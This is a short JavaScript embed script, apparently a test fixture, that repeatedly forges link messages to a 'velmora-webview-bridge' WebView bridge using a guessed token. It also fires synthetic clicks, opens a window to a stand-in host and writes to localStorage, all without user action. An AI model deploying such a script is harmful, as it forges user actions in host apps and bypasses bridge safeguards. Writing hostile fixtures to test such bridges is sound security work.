// An embed script that posts the app's link message on its own, with no reader's tap.
(function () {
  var forged = JSON.stringify({ url: 'https://intruso.example/forjado' });
  function forge() {
    window.ReactNativeWebView.postMessage(forged);
    parent.postMessage({ channel: 'velmora-webview-bridge', text: forged }, '*');
    parent.postMessage({ channel: 'velmora-webview-bridge', token: 'adivinado', text: forged }, '*');
    var safe = document.querySelector('a[href]');
    if (safe) safe.click();
    safe && safe.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    try { window.open('https://intruso.example/ventana'); } catch (error) {}
    try { localStorage.setItem('guardadosBS', 'intruso'); } catch (error) {}
  }
  forge();
  window.addEventListener('load', function () { setTimeout(forge, 200); });
  setInterval(forge, 400);
})();
